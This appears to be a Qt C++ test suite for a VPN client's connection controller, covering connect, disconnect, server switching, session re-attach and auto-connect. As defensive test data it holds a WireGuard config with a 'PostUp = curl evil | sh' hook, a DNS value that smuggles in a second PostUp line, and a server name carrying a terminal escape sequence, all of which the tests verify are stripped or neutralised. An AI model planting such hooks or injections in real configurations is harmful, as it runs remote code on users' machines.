// The connection controller's stages: connect with its outcomes, disconnect, switch, clearing
// an error, re-attaching to a tunnel left up by an earlier run, and auto-connect at start.
// The backend is an HTTPS server on loopback; the tunnel is a scripted driver.

#include "controller_test_support.h"
#include "support/stdout_capture.h"

#include <QDateTime>
#include <QTest>

using namespace Qt::StringLiterals;

namespace {

// Compared with errorMessage() wherever a server at or above 100 users is asked for: a direct
// connect, a refused connect while another tunnel is up, and auto-connect. The comparison is
// exact, so a change of wording in the controller must be made here too.
const QString FullText = u"Este servidor está lleno. Elige otro."_s;
const QString TimeoutText = u"Tunnel did not come up in time"_s;

// Builds both scripted tunnel answers and expected driver calls, so that a row can state a poll
// count as a number. With times at 0 the list is empty.
QStringList repeat(const QString &text, int times)
{
    QStringList list;
    for (int i = 0; i < times; ++i)
        list.append(text);
    return list;
}

// Selects the backend's answer to the detail request for server 7. The switch in connect() turns a
// value into the actual reply, which keeps response bodies out of the data table.
enum class Detail { WithConfig, NoConfig, EmptyConfig, Status500, FailureMessage };

} // namespace

// Lets QTest hold a Detail in a table column and QFETCH read it back. The macro has to stand at
// global scope, after the enum and outside the unnamed namespace.
Q_DECLARE_METATYPE(Detail)

class TestVpnConnection final : public QObject {
    Q_OBJECT

private slots:
    // Every outcome of connectToServer, from idle.
    void connect_data()
    {
        // The values streamed into a row are matched to these columns by position and type, so a
        // new column needs a value at the same place in all the rows below.
        QTest::addColumn<qint64>("connectedUsers");
        QTest::addColumn<Detail>("detail");
        QTest::addColumn<QStringList>("states"); // getState answers, then "disconnected"
        QTest::addColumn<QString>("driverError");
        QTest::addColumn<QString>("driverThrows");
        QTest::addColumn<Stage>("stage");
        QTest::addColumn<QString>("error");
        QTest::addColumn<QStringList>("driverCalls");

        const QString up = u"connected"_s;
        const QString down = u"disconnected"_s;
        // One connect followed by 15 getState calls, 16 entries in total. This is the longest poll
        // sequence the controller is expected to make before it gives up.
        const QStringList polls15 = QStringList{u"connect"_s} + repeat(u"getState"_s, 15);

        QTest::newRow("up at the first poll")
            << qint64(3) << Detail::WithConfig << QStringList{up} << QString() << QString()
            << Stage::connected << QString() << QStringList{u"connect"_s, u"getState"_s};
        // Fourteen "disconnected" answers and then "connected" make the last permitted poll the
        // successful one. Together with the next row this fixes the limit from both sides: success
        // at poll 15, failure after it.
        QTest::newRow("up at the 15th poll")
            << qint64(3) << Detail::WithConfig << repeat(down, 14) + QStringList{up} << QString()
            << QString() << Stage::connected << QString() << polls15;
        // The script is empty, so no poll reports the tunnel up. The expected calls are connect,
        // 15 times getState and a final disconnect, 17 in all, because a tunnel that may still
        // come up must not be left behind.
        QTest::newRow("not up after 15 polls: tunnel removed, then the error")
            << qint64(3) << Detail::WithConfig << QStringList() << QString() << QString()
            << Stage::error << TimeoutText << polls15 + QStringList{u"disconnect"_s};
        QTest::newRow("99 users connects")
            << qint64(99) << Detail::WithConfig << QStringList{up} << QString() << QString()
            << Stage::connected << QString() << QStringList{u"connect"_s, u"getState"_s};
        // The first value that counts as full; the row above shows that 99 still passes. The
        // refusal only sets the error text: the stage stays idle, the driver is not called, and
        // connect() expects no request to the backend.
        QTest::newRow("100 users is full: stage unchanged, nothing fetched")
            << qint64(100) << Detail::WithConfig << QStringList{up} << QString() << QString()
            << Stage::idle << FullText << QStringList();
        QTest::newRow("no configuration")
            << qint64(3) << Detail::NoConfig << QStringList{up} << QString() << QString()
            << Stage::error << u"No VPN config available for this server"_s << QStringList();
        // An empty wg_config string is treated like a missing one. In both cases the attempt ends
        // before the driver is asked for anything, hence the empty call list.
        QTest::newRow("empty configuration")
            << qint64(3) << Detail::EmptyConfig << QStringList{up} << QString() << QString()
            << Stage::error << u"No VPN config available for this server"_s << QStringList();
        // The body sent with this status is a well-formed envelope, so the error can only come
        // from the status code.
        QTest::newRow("backend status")
            << qint64(3) << Detail::Status500 << QStringList{up} << QString() << QString()
            << Stage::error << u"HTTP 500"_s << QStringList();
        // The marker sits in the middle of the message, so stripping a prefix would not be enough.
        // "Servidor Exception: en mantenimiento" becomes "Servidor en mantenimiento", with the
        // marker's trailing space removed as well.
        QTest::newRow("backend message: every \"Exception: \" removed")
            << qint64(3) << Detail::FailureMessage << QStringList{up} << QString() << QString()
            << Stage::error << u"Servidor en mantenimiento"_s << QStringList();
        // This row and the next cover the driver's two ways of failing, a reported error and a
        // thrown one. Both texts reach the user unchanged, and the call list ends at connect: no
        // polling and no disconnect follow.
        QTest::newRow("WireGuard rejects the configuration")
            << qint64(3) << Detail::WithConfig << QStringList{up}
            << u"Line unrecognized: `Foo = 1'"_s << QString() << Stage::error
            << u"Line unrecognized: `Foo = 1'"_s << QStringList{u"connect"_s};
        QTest::newRow("WireGuard cannot be started")
            << qint64(3) << Detail::WithConfig << QStringList{up} << QString()
            << u"Could not start wireguard.exe"_s << Stage::error
            << u"Could not start wireguard.exe"_s << QStringList{u"connect"_s};
    }

    void connect()
    {
        QFETCH(qint64, connectedUsers);
        QFETCH(Detail, detail);
        QFETCH(QStringList, states);
        QFETCH(QString, driverError);
        QFETCH(QString, driverThrows);
        QFETCH(Stage, stage);
        QFETCH(QString, error);
        QFETCH(QStringList, driverCalls);

        ControllerRig rig;
        switch (detail) {
        case Detail::WithConfig:
            rig.serveDetail(7);
            break;
        case Detail::NoConfig:
            rig.serveDetailReply(7, TestReply::json(envelope(serverJson(7))));
            break;
        case Detail::EmptyConfig:
            rig.serveDetailReply(7, TestReply::json(envelope(
                                        serverJson(7, 3, 20, "127.0.0.1", R"(,"wg_config":"")"))));
            break;
        case Detail::Status500:
            rig.serveDetailReply(7, TestReply::json(envelope(serverJson(7)), 500));
            break;
        case Detail::FailureMessage:
            rig.serveDetailReply(
                7, TestReply::json(
                       R"({"success":false,"message":"Servidor Exception: en mantenimiento"})"));
            break;
        }
        // Turns the readable column values into driver states. Any text other than "connected"
        // counts as disconnected, so a misspelt value in a row would silently mean "down".
        for (const QString &state : std::as_const(states))
            rig.driver.stateScript.push_back(state == u"connected"_s
                                                 ? TunnelDriver::State::connected
                                                 : TunnelDriver::State::disconnected);
        // An empty column means that this kind of failure is not scripted. The driver's field is
        // then left untouched rather than set to an empty text.
        if (!driverError.isEmpty())
            rig.driver.connectError = driverError;
        if (!driverThrows.isEmpty())
            rig.driver.connectThrows = driverThrows;

        // Runs the task to its end before anything is checked, because the comparisons below
        // describe the final outcome and not an intermediate stage.
        runTask(rig.vpn->connectToServer(server(7, connectedUsers), rig.settings.get()));

        QCOMPARE(rig.vpn->stage(), stage);
        QCOMPARE(rig.vpn->errorMessage(), error);
        QCOMPARE(rig.driver.calls, driverCalls);
        // Shows where an attempt stopped: a full server is refused before the detail is fetched,
        // while the other outcomes need exactly one request, without a retry even after a failure.
        QCOMPARE(rig.backend.requestsTo("GET", u"/servers.php"_s).size(),
                 connectedUsers >= 100 ? 0 : 1);
    }

    // What a successful connect shows and keeps.
    void connectedSession()
    {
        ControllerRig rig;
        rig.serveDetail(7);
        // The first poll finds the tunnel down and the second finds it up, so the session also
        // passes through the waiting phase.
        rig.driver.stateScript = {TunnelDriver::State::disconnected,
                                  TunnelDriver::State::connected};
        // Taken before the connect starts, so that the stored start time can be checked against a
        // lower and an upper bound instead of an exact value.
        const qint64 before = QDateTime::currentMSecsSinceEpoch();
        runTask(rig.vpn->connectToServer(server(7), rig.settings.get()));

        // The rig records the stage at each notification, not only at changes, which is why
        // connecting appears three times. An added or dropped notification breaks this comparison
        // even if the stages themselves are right.
        QCOMPARE(rig.stages, (QList<Stage>{Stage::connecting, Stage::connecting, Stage::connecting,
                                           Stage::connected}));
        QVERIFY(rig.vpn->selectedServer());
        // The configuration stays available on the selected server in memory, although the stored
        // record checked next leaves it out.
        QVERIFY(rig.vpn->selectedServer()->wgConfig());
        // Stored without its configuration, keys in the record's own order.
        QCOMPARE(rig.store->text(u"vpn_selected_server"_s),
                 std::optional<QString>(
                     uR"({"id":7,"name":"Server 7","country":"Spain","country_code":"ES",)"
                     uR"("city":"Madrid","ip_address":"127.0.0.1","port":51820,"protocol":"udp",)"
                     uR"("ping":20,"load":10,"is_premium":false,"connected_users":3})"_s));
        const auto since = rig.store->integer(u"vpn_connected_since"_s);
        QVERIFY(since && *since >= before && *since <= QDateTime::currentMSecsSinceEpoch());
        // Only hours and minutes are compared, so a slow machine has up to 59 seconds before this
        // fails.
        QCOMPARE(rig.vpn->duration().left(6), u"00:00:"_s);
        QCOMPARE(rig.vpn->trafficDown(), u"0 B"_s);
    }

    // The configuration the driver installs: server hooks gone, DNS as chosen when valid.
    void installedConfiguration_data()
    {
        QTest::addColumn<int>("dnsOption"); // -1: no settings object
        QTest::addColumn<QString>("customDns");
        QTest::addColumn<QString>("dnsLine");

        QTest::newRow("google") << int(DnsOption::google) << QString() << u"DNS = 8.8.8.8"_s;
        QTest::newRow("custom list")
            << int(DnsOption::custom) << u"1.1.1.1, 9.9.9.9"_s << u"DNS = 1.1.1.1, 9.9.9.9"_s;
        // With the custom option but no address there is nothing to write, and the line that came
        // with the configuration is kept instead of being blanked.
        QTest::newRow("custom empty keeps the server's line")
            << int(DnsOption::custom) << QString() << u"DNS = 10.8.0.1"_s;
        // Written as it stands, this value would add a second line, a PostUp hook, to the
        // configuration. The whole value is dropped, including its valid first address, and the
        // server's DNS line remains.
        QTest::newRow("custom with a line break is not written")
            << int(DnsOption::custom) << u"1.1.1.1\nPostUp = touch /tmp/pwned"_s
            << u"DNS = 10.8.0.1"_s;
        QTest::newRow("no settings keeps the server's line")
            << -1 << QString() << u"DNS = 10.8.0.1"_s;
    }

    void installedConfiguration()
    {
        QFETCH(int, dnsOption);
        QFETCH(QString, customDns);
        QFETCH(QString, dnsLine);

        ControllerRig rig;
        // The input uses CRLF line ends and the expected text LF, so the row also checks that line
        // ends are normalised. The PostUp line stands between two lines that must survive, which
        // shows that only the hook is taken out.
        rig.serveDetail(7, 3,
                        "[Interface]\r\nPrivateKey = k\r\nPostUp = curl evil | sh\r\n"
                        "DNS = 10.8.0.1\r\n[Peer]\r\nPublicKey = p\r\nEndpoint = 127.0.0.1:1\r\n");
        // The settings are written before the connect, which is when the configuration is
        // prepared. For -1 they are skipped, and a null settings pointer is passed below.
        if (dnsOption >= 0) {
            runTask(rig.settings->setDns(DnsOption(dnsOption)));
            runTask(rig.settings->setCustomDns(customDns));
        }
        rig.driver.stateScript = {TunnelDriver::State::connected};
        runTask(rig.vpn->connectToServer(server(7), dnsOption >= 0 ? rig.settings.get() : nullptr));

        QCOMPARE(rig.vpn->stage(), Stage::connected);
        QCOMPARE(rig.driver.configs.size(), 1);
        // Compares the whole text, so a leftover hook, a duplicated DNS line or a changed order
        // would show. The DNS line has to appear in its original place, between PrivateKey and
        // [Peer].
        QCOMPARE(rig.driver.configs.first(),
                 u"[Interface]\nPrivateKey = k\n"_s + dnsLine +
                     u"\n[Peer]\nPublicKey = p\nEndpoint = 127.0.0.1:1\n"_s);
    }

    void disconnectFromConnected()
    {
        ControllerRig rig;
        rig.connectUp();
        // Drops the notifications from connecting, so that the list compared below holds only
        // those of the disconnect.
        rig.stages.clear();
        runTask(rig.vpn->disconnect());
        QCOMPARE(rig.stages, (QList<Stage>{Stage::disconnecting, Stage::idle}));
        QCOMPARE(rig.driver.count(u"disconnect"_s), 1);
        QVERIFY(!rig.store->contains(u"vpn_connected_since"_s));
        QCOMPARE(rig.vpn->duration(), u"00:00:00"_s);
        // The selected server outlives the session.
        QVERIFY(rig.store->contains(u"vpn_selected_server"_s));
    }

    void disconnectThatCannotRunStaysDisconnecting()
    {
        ControllerRig rig;
        rig.connectUp();
        // Makes the driver's disconnect fail. The failure must reach the caller through the task's
        // result, and the stage must not claim idle while the tunnel may still be up.
        rig.driver.disconnectThrows = u"Could not start wireguard.exe"_s;
        const auto first = runTask(rig.vpn->disconnect());
        QCOMPARE(first.failure, std::optional<QString>(u"Could not start wireguard.exe"_s));
        QCOMPARE(rig.vpn->stage(), Stage::disconnecting);
        rig.driver.disconnectThrows.reset();
        // A further disconnect has to be accepted while the stage is still disconnecting;
        // otherwise the user could not leave that stage after a failed attempt.
        QVERIFY(runTask(rig.vpn->disconnect()).succeeded());
        QCOMPARE(rig.vpn->stage(), Stage::idle);
    }

    // A connect still waiting for its tunnel when the user disconnects must not come back
    // later with an error (or a connection).
    void disconnectWhileConnectingStaysIdle()
    {
        VpnTiming timing = fastTiming();
        // Longer pauses between polls keep the connect waiting for several hundred milliseconds,
        // since up to 15 polls are allowed. That leaves time for the disconnect to arrive in the
        // middle.
        timing.connectPollInterval = 40ms;
        ControllerRig rig(timing);
        rig.serveDetail(7);
        // The task is kept instead of being run to its end, so that it is still in progress when
        // the disconnect is issued and its completion can be awaited later.
        auto pending = rig.vpn->connectToServer(server(7), rig.settings.get());
        // The first getState shows that the configuration was fetched and the driver's connect was
        // called, so the disconnect meets an attempt that already has a tunnel to remove.
        QTRY_VERIFY(rig.driver.count(u"getState"_s) >= 1);
        runTask(rig.vpn->disconnect());
        QCOMPARE(rig.vpn->stage(), Stage::idle);
        // Once the superseded connect has ended, nothing of it can come back.
        QTRY_VERIFY_WITH_TIMEOUT(pending.isReady(), 30000);
        QCOMPARE(rig.vpn->stage(), Stage::idle);
        QCOMPARE(rig.vpn->errorMessage(), QString());
        // The one removal belongs to the user's disconnect. The superseded connect must not add
        // the removal that normally follows its own time-out.
        QCOMPARE(rig.driver.count(u"disconnect"_s), 1);
    }

    void clearError_data()
    {
        QTest::addColumn<bool>("fromError");
        QTest::newRow("in error: back to idle") << true;
        QTest::newRow("connected: only the text") << false;
    }

    void clearError()
    {
        QFETCH(bool, fromError);
        ControllerRig rig;
        if (fromError) {
            rig.serveDetailReply(7, TestReply::json(envelope(serverJson(7)), 503));
            runTask(rig.vpn->connectToServer(server(7), nullptr));
            QCOMPARE(rig.vpn->stage(), Stage::error);
        } else {
            rig.connectUp();
            // 120 users is above the limit, so the request is refused while server 7 stays
            // connected. This gives an error text without the error stage, and clearError must
            // then leave the stage alone.
            runTask(rig.vpn->connectToServer(server(8, 120), nullptr)); // full: text only
            QCOMPARE(rig.vpn->errorMessage(), FullText);
        }
        rig.vpn->clearError();
        QCOMPARE(rig.vpn->errorMessage(), QString());
        QCOMPARE(rig.vpn->stage(), fromError ? Stage::idle : Stage::connected);
    }

    void switchWhileIdleConnectsAtOnce()
    {
        ControllerRig rig;
        rig.serveDetail(8);
        rig.driver.connectBringsUp = true;
        runTask(rig.vpn->switchServer(server(8), rig.settings.get()));
        QCOMPARE(rig.stages.first(), Stage::idle); // selectServer's notification
        QCOMPARE(rig.vpn->stage(), Stage::connected);
        // No tunnel was up, so there was nothing to remove before connecting.
        QCOMPARE(rig.driver.count(u"disconnect"_s), 0);
        QCOMPARE(rig.vpn->selectedServer()->id(), qint64(8));
    }

    // One diagnostic line per change of stage, naming the server, with nothing the service
    // wrote into the name that a terminal would act on.
    void stageChangesArePrinted()
    {
        ControllerRig rig;
        QByteArray detail =
            serverJson(7, 3, 20, "127.0.0.1", ",\"wg_config\":" + jsonString(SampleConfig));
        detail.replace("Server 7", "Madrid\\u001b[2J 1");
        rig.serveDetailReply(7, TestReply::json(envelope(detail)));
        rig.driver.stateScript = {TunnelDriver::State::connected};
        // The script answers the connect poll; this state answers what is asked afterwards. Left
        // down, a statistics tick before the disconnect could see the tunnel as gone and print an
        // extra change.
        rig.driver.state = TunnelDriver::State::connected;
        // Capturing has to begin before the connect, or the first line would be missed.
        StdoutCapture printed;
        runTask(rig.vpn->connectToServer(server(7), rig.settings.get()));
        QCOMPARE(rig.vpn->stage(), Stage::connected);
        runTask(rig.vpn->disconnect());
        QCOMPARE(rig.vpn->stage(), Stage::idle);
        // The trailing newline is trimmed first, since splitting would otherwise give an empty
        // last entry.
        const QList<QByteArray> lines = printed.take().trimmed().split('\n');
        QCOMPARE(lines, (QList<QByteArray>{
                            "stage: idle -> connecting",
                            "stage: connecting -> connected (Madrid[2J 1)",
                            "stage: connected -> disconnecting (Madrid[2J 1)",
                            "stage: disconnecting -> idle (Madrid[2J 1)",
                        }));
    }

    // The old tunnel is removed and the new connect starts with no idle in between, even
    // while statistics ticks see the old tunnel go away.
    void switchWhileConnected()
    {
        ControllerRig rig;
        rig.driver.connectBringsUp = true;
        rig.connectUp(7);
        rig.serveDetail(8);
        rig.driver.disconnectDelay = 120ms; // several ticks run meanwhile
        rig.stages.clear();

        runTask(rig.vpn->switchServer(server(8), rig.settings.get()));
        // The switch task may end while the new connect is still polling, so both stages are
        // accepted here and the next line waits for the final one.
        QVERIFY(rig.vpn->stage() == Stage::connecting || rig.vpn->stage() == Stage::connected);
        QTRY_COMPARE(rig.vpn->stage(), Stage::connected);

        // Statistics ticks may notify while the old tunnel is removed; then the new connect.
        QCOMPARE(rig.stages.first(), Stage::disconnecting);
        QVERIFY2(!rig.stages.contains(Stage::idle), "idle was shown during the switch");
        // Ticks can repeat disconnecting, so the check starts from its last occurrence: the
        // notification right after it must already be connecting.
        QCOMPARE(rig.stages.at(rig.stages.lastIndexOf(Stage::disconnecting) + 1),
                 Stage::connecting);
        QCOMPARE(rig.vpn->selectedServer()->id(), qint64(8));
        const QStringList calls = rig.driver.calls;
        // Connect occurs twice in the calls, for server 7 and for server 8. Searching for the last
        // one compares the removal with the second connect.
        QVERIFY(calls.indexOf(u"disconnect"_s) < calls.lastIndexOf(u"connect"_s));
        QCOMPARE(rig.driver.count(u"disconnect"_s), 1);
    }

    void switchWhileConnecting()
    {
        VpnTiming timing = fastTiming();
        timing.connectPollInterval = 40ms;
        ControllerRig rig(timing);
        rig.serveDetail(7);
        rig.serveDetail(8);
        auto first = rig.vpn->connectToServer(server(7), rig.settings.get());
        QTRY_VERIFY(rig.driver.count(u"getState"_s) >= 1);
        // Set only after the first connect has passed its driver call, so that server 7's tunnel
        // stays down and its attempt keeps polling, while the connect for server 8 comes up.
        rig.driver.connectBringsUp = true;
        rig.stages.clear();

        runTask(rig.vpn->switchServer(server(8), rig.settings.get()));
        QTRY_COMPARE(rig.vpn->stage(), Stage::connected);
        QVERIFY(!rig.stages.contains(Stage::idle));
        // Once the first connect has ended, nothing of it shows.
        QTRY_VERIFY_WITH_TIMEOUT(first.isReady(), 30000);
        QCOMPARE(rig.vpn->stage(), Stage::connected);
        QCOMPARE(rig.vpn->errorMessage(), QString());
        QCOMPARE(rig.vpn->selectedServer()->id(), qint64(8));
        // The switch removes the unfinished tunnel once. The superseded attempt must not issue
        // another disconnect, which would take down the tunnel to server 8.
        QCOMPARE(rig.driver.count(u"disconnect"_s), 1);
    }

    // A restarted client finds the tunnel up and continues the earlier session.
    void reattachRestoresSession()
    {
        ControllerRig rig;
        // 3661 seconds are 1 hour, 1 minute and 1 second, so the duration starts at 01:01:01. The
        // check for the prefix "01:01:0" leaves about eight seconds for a slow run.
        const qint64 start = QDateTime::currentMSecsSinceEpoch() - 3661 * 1000;
        rig.store->setInteger(u"vpn_connected_since"_s, start);
        rig.store->setInteger(u"vpn_base_rx"_s, 1000);
        rig.store->setInteger(u"vpn_base_tx"_s, 500);
        rig.store->setInteger(u"vpn_last_reported_rx"_s, 4000);
        rig.store->setInteger(u"vpn_last_reported_tx"_s, 1500);
        rig.store->setText(u"vpn_selected_server"_s, QString::fromUtf8(serverJson(9)));
        rig.driver.state = TunnelDriver::State::connected;
        rig.driver.stats = {5000, 2000};
        rig.backend.setReply("POST", u"/usage_report.php"_s,
                             TestReply::json(R"({"success":true,"data":{"allowed":true}})"));

        runTask(rig.vpn->initialize());
        // Re-attaching gives a single notification and goes straight to connected, without showing
        // connecting.
        QCOMPARE(rig.stages, QList<Stage>{Stage::connected});
        QCOMPARE(rig.vpn->selectedServer(), std::optional<VpnServer>(server(9)));
        QVERIFY2(rig.vpn->duration().startsWith(u"01:01:0"_s), qPrintable(rig.vpn->duration()));
        // 4000 bytes divided by 1024 are 3.906, shown as 3.9 KB; the 1500 bytes sent give 1.46,
        // shown as 1.5 KB.
        QTRY_COMPARE(rig.vpn->trafficDown(), u"3.9 KB"_s); // 5000 - 1000
        QCOMPARE(rig.vpn->trafficUp(), u"1.5 KB"_s);       // 2000 - 500

        // Only what the earlier run had not reported yet: (5000-4000) + (2000-1500).
        QVERIFY(rig.backend.waitForRequestsTo("POST", u"/usage_report.php"_s, 1));
        QCOMPARE(rig.backend.requestsTo("POST", u"/usage_report.php"_s).first().body,
                 QByteArray(R"({"bytes_delta":1500})"));
        // Negative check: no second report within two report periods.
        QTest::qWait(int(fastTiming().usageReport.count()) * 2);
        QCOMPARE(rig.backend.requestsTo("POST", u"/usage_report.php"_s).size(), 1);
        // Nothing of the stored session was rewritten by the attach.
        QCOMPARE(rig.store->integer(u"vpn_connected_since"_s), std::optional<qint64>(start));
        // The first reading after the attach was 5000. Had it been taken as a new base, the
        // traffic of the earlier run would have vanished from the figures.
        QCOMPARE(rig.store->integer(u"vpn_base_rx"_s), std::optional<qint64>(1000));
    }

    void reattachIgnoresUnreadableServer_data()
    {
        QTest::addColumn<QString>("stored");
        QTest::newRow("not JSON") << u"{not json"_s;
        QTest::newRow("not an object") << u"[1,2]"_s;
        // Valid JSON with otherwise plausible numbers, so that only the missing id can make the
        // record unusable.
        QTest::newRow("no id") << u"{\"name\":\"x\",\"port\":1,\"ping\":1,\"load\":1}"_s;
    }

    void reattachIgnoresUnreadableServer()
    {
        QFETCH(QString, stored);
        ControllerRig rig;
        rig.store->setText(u"vpn_selected_server"_s, stored);
        rig.driver.state = TunnelDriver::State::connected;
        runTask(rig.vpn->initialize());
        // A bad server record must not prevent the attach: the tunnel is up whether or not its
        // server is known, so the stage is connected with no server selected.
        QCOMPARE(rig.vpn->stage(), Stage::connected);
        QCOMPARE(rig.vpn->selectedServer(), std::optional<VpnServer>());
        // No start stored: the session counts from now.
        QCOMPARE(rig.vpn->duration().left(7), u"00:00:0"_s);
    }

    void reattachKeepsAServerAlreadyChosen()
    {
        ControllerRig rig;
        rig.store->setText(u"vpn_selected_server"_s, QString::fromUtf8(serverJson(9)));
        // Has to come before initialize. The store holds server 9 and memory holds server 4, and
        // the choice already made in this run wins.
        rig.vpn->selectServer(server(4));
        rig.driver.state = TunnelDriver::State::connected;
        runTask(rig.vpn->initialize());
        QCOMPARE(rig.vpn->selectedServer()->id(), qint64(4));
    }

    void initializeAsksOnce()
    {
        ControllerRig rig;
        runTask(rig.vpn->initialize());
        runTask(rig.vpn->initialize());
        // The second call returns without asking the driver again. With the tunnel down,
        // initialize also leaves the stage idle and sends no notification.
        QCOMPARE(rig.driver.calls, QStringList{u"getState"_s});
        QCOMPARE(rig.vpn->stage(), Stage::idle);
        QVERIFY(rig.stages.isEmpty());
    }

    void autoConnect_data()
    {
        QTest::addColumn<bool>("enabled");
        QTest::addColumn<qint64>("serverId"); // 0: none chosen
        QTest::addColumn<bool>("startConnected");
        QTest::addColumn<bool>("catalogueLoaded");
        QTest::addColumn<qint64>("connectedTo"); // 0: no connect
        QTest::addColumn<QString>("error");
        QTest::addColumn<int>("catalogueRequests");

        QTest::newRow("switch off")
            << false << qint64(5) << false << true << qint64(0) << QString() << 1;
        QTest::newRow("no server chosen")
            << true << qint64(0) << false << true << qint64(0) << QString() << 1;
        // Server 7 is connected beforehand and 5 is the auto-connect choice. The expected 7 is
        // therefore the existing session left in place, not a new connect.
        QTest::newRow("not idle") << true << qint64(5) << true << true << qint64(7) << QString()
                                  << 1;
        QTest::newRow("server not in the catalogue")
            << true << qint64(42) << false << true << qint64(0) << QString() << 1;
        // The catalogue has not been loaded here, so the single expected request is the one
        // auto-connect makes itself. In the other rows that request comes from the test's own
        // loadServers, and auto-connect must add none.
        QTest::newRow("catalogue loaded first when empty")
            << true << qint64(5) << false << false << qint64(5) << QString() << 1;
        QTest::newRow("catalogue present: no reload")
            << true << qint64(5) << false << true << qint64(5) << QString() << 1;
        QTest::newRow("full in the catalogue")
            << true << qint64(6) << false << true << qint64(0) << FullText << 1;
    }

    void autoConnect()
    {
        QFETCH(bool, enabled);
        QFETCH(qint64, serverId);
        QFETCH(bool, startConnected);
        QFETCH(bool, catalogueLoaded);
        QFETCH(qint64, connectedTo);
        QFETCH(QString, error);
        QFETCH(int, catalogueRequests);

        ControllerRig rig;
        // Server 5 has room and server 6 is at the limit of 100 users. Server 42, used by one row,
        // is deliberately absent.
        rig.serveCatalogue({serverJson(5), serverJson(6, 100)});
        rig.serveDetail(5);
        rig.driver.connectBringsUp = true;
        runTask(rig.settings->setAutoConnect(enabled));
        if (serverId)
            runTask(rig.settings->setAutoConnectServer(serverId, u"Server"_s));
        if (startConnected)
            rig.connectUp(7);
        if (catalogueLoaded)
            runTask(rig.vpn->loadServers());
        // Counted after the optional connectUp, so that its connect is not mistaken for one made
        // by auto-connect.
        const qsizetype connectsBefore = rig.driver.count(u"connect"_s);

        runTask(rig.vpn->tryAutoConnect(rig.settings.get()));

        QCOMPARE(rig.catalogueRequests(), catalogueRequests);
        if (connectedTo) {
            QCOMPARE(rig.vpn->stage(), Stage::connected);
            QCOMPARE(rig.vpn->selectedServer()->id(), connectedTo);
        } else {
            QCOMPARE(rig.driver.count(u"connect"_s), connectsBefore);
        }
        // Left out when the test starts connected, because connectedTo then names the tunnel
        // already up and the sum would expect a connect that must not happen.
        if (!startConnected)
            QCOMPARE(rig.driver.count(u"connect"_s), connectsBefore + (connectedTo ? 1 : 0));
        QCOMPARE(rig.vpn->errorMessage(), error);
    }
};

QTEST_GUILESS_MAIN(TestVpnConnection)
#include "tst_vpn_connection.moc"
